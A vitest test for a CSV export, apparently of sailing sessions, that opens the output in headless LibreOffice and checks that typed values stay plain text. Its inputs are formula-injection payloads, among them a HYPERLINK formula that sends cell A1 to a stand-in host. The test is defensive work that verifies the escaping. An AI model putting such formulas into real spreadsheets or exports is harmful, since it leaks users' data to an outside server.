// The CSV export read back by LibreOffice's own import (headless soffice, default CSV options), as a user opens it.
// LibreOffice evaluates formulas in a CSV by default: no typed text may become one.
import { execFile } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { promisify } from 'node:util';
import { afterAll, describe, expect, it } from 'vitest';
import { toCsv } from './text-formats';
import { sessionExportKeys, type SessionExportRow } from './session-export-row';

const run = promisify(execFile);
const folder = mkdtempSync(join(tmpdir(), 'vantrel-csv-lo-'));
afterAll(() => rmSync(folder, { recursive: true, force: true }));

const row = (over: Partial<SessionExportRow>): SessionExportRow => ({
  ...(Object.fromEntries(sessionExportKeys.map((key) => [key, ''])) as Record<keyof SessionExportRow, string>),
  session_id: 's1',
  ...over,
});

/** Cells of the first sheet as LibreOffice reads them: the shown text, and whether the cell holds a formula. */
async function readBackInLibreOffice(csv: string): Promise<Array<Array<{ text: string; formula: boolean }>>> {
  const file = join(folder, 'export.csv');
  writeFileSync(file, csv);
  // A profile of its own: another soffice running on the machine must not take this conversion over.
  const profile = pathToFileURL(join(folder, 'profile')).href;
  await run(
    'soffice',
    [`-env:UserInstallation=${profile}`, '--headless', '--convert-to', 'fods', '--outdir', folder, file],
    {
      timeout: 300_000,
    },
  );
  const xml = readFileSync(join(folder, 'export.fods'), 'utf8');
  const unescape = (text: string) =>
    text.replace(
      /&(apos|quot|lt|gt|amp);/g,
      (_m, name: string) => ({ apos: "'", quot: '"', lt: '<', gt: '>', amp: '&' })[name]!,
    );
  return [...xml.matchAll(/<table:table-row[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, cells]) =>
    [...cells.matchAll(/<table:table-cell([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
      ([, attributes, content]) => {
        const repeated = Number(/table:number-columns-repeated="(\d+)"/.exec(attributes)?.[1] ?? 1);
        const cell = {
          text: unescape((content ?? '').replace(/<[^>]+>/g, '').trim()),
          formula: attributes.includes('table:formula'),
        };
        return Array.from({ length: Math.min(repeated, 64) }, () => cell);
      },
    ),
  );
}

describe('the CSV export in LibreOffice', () => {
  it('keeps every typed value a text, never a formula', async () => {
    // Typed value, and the text LibreOffice shows (the reader drops tab and line-break elements).
    const typed = [
      ['=HYPERLINK("http://example.invalid/?"&A1,"clic")', `'=HYPERLINK("http://example.invalid/?"&A1,"clic")`],
      ['=1+1', "'=1+1"],
      ['+33 6 12', "'+33 6 12"],
      ['-2', "'-2"],
      ['@SUM(1)', "'@SUM(1)"],
      ['\t=1+1', "'=1+1"],
      ['\r=1+1', "'=1+1"],
      ['=A1,"b"', `'=A1,"b"`],
      ['Vent fort', 'Vent fort'],
    ];
    const rows = typed.map(([comment], i) =>
      row({ session_id: `s${i}`, comment, boat_name: i === 1 ? comment : 'Cygne' }),
    );
    const sheet = await readBackInLibreOffice(toCsv(rows));
    expect(sheet.flat().filter((cell) => cell.formula)).toEqual([]);
    expect(sheet.slice(1).map((cells) => cells[4].text)).toEqual(typed.map(([, shown]) => shown));
    expect(sheet[2][8].text).toBe("'=1+1");
    expect([sheet[1][8].text, sheet[1][0].text]).toEqual(['Cygne', 's0']);
  }, 300_000);
});
